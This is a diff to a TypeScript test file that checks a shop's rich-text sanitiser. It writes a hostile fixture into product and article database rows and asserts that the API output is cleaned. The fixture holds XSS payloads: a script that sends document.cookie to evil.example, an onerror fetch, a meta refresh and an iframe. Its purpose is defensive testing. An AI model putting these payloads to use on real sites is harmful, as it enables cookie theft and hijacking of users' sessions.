@@ -1,6 +1,7 @@
 import { describe, it } from 'node:test';
 import assert from 'node:assert/strict';
 import { sanitizeRichText } from '../src/shop/sanitize.ts';
+import { forEachDatabase } from './helpers.ts';
 
 describe('sanitizeRichText', () => {
   const cases: Array<[string, string, string]> = [
@@ -48,4 +49,43 @@ describe('sanitizeRichText', () => {
       assert.equal(sanitizeRichText(input), expected);
     });
   }
+});
+
+const HOSTILE =
+  '<p>好物</p><script>new Image().src="https://evil.example/b?"+document.cookie</script>' +
+  '<meta http-equiv="refresh" content="0;url=https://evil.example/">' +
+  '<img src="/data/upload/shop/a.png" onerror="fetch(\'https://evil.example\')">' +
+  '<iframe src="https://evil.example/"></iframe><div style="height:50000px">长</div>';
+
+forEachDatabase('bodies written straight to the database', (ctx) => {
+  const answered = async (act: string, op: string, body: Record<string, unknown>) =>
+    JSON.stringify(await ctx.call(act, op, { client: 'android', v: 1.01, web_id: 9, ...body }));
+
+  it('reach the app sanitised: a product body and an article', async () => {
+    const goods = await ctx.db.selectFrom('goods').select('goods_id').executeTakeFirstOrThrow();
+    const article = await ctx.db
+      .selectFrom('articles')
+      .select('article_id')
+      .executeTakeFirstOrThrow();
+    await ctx.db
+      .updateTable('goods')
+      .set({ goods_body: HOSTILE })
+      .where('goods_id', '=', goods.goods_id)
+      .execute();
+    await ctx.db
+      .updateTable('articles')
+      .set({ brief: HOSTILE })
+      .where('article_id', '=', article.article_id)
+      .execute();
+    const answers = [
+      await answered('goods', 'goods_detail', { goods_id: goods.goods_id }),
+      await answered('article', 'article_show', { article_id: article.article_id }),
+    ];
+    for (const answer of answers) {
+      assert.match(answer, /<p>好物<\/p>/);
+      assert.match(answer, /<img src=\\"http:\/\/[^"]+\/data\/upload\/shop\/a.png\\" \/>/);
+      assert.match(answer, /<div>长<\/div>/);
+      assert.doesNotMatch(answer, /script|refresh|onerror|iframe|evil|style=/i);
+    }
+  });
 });
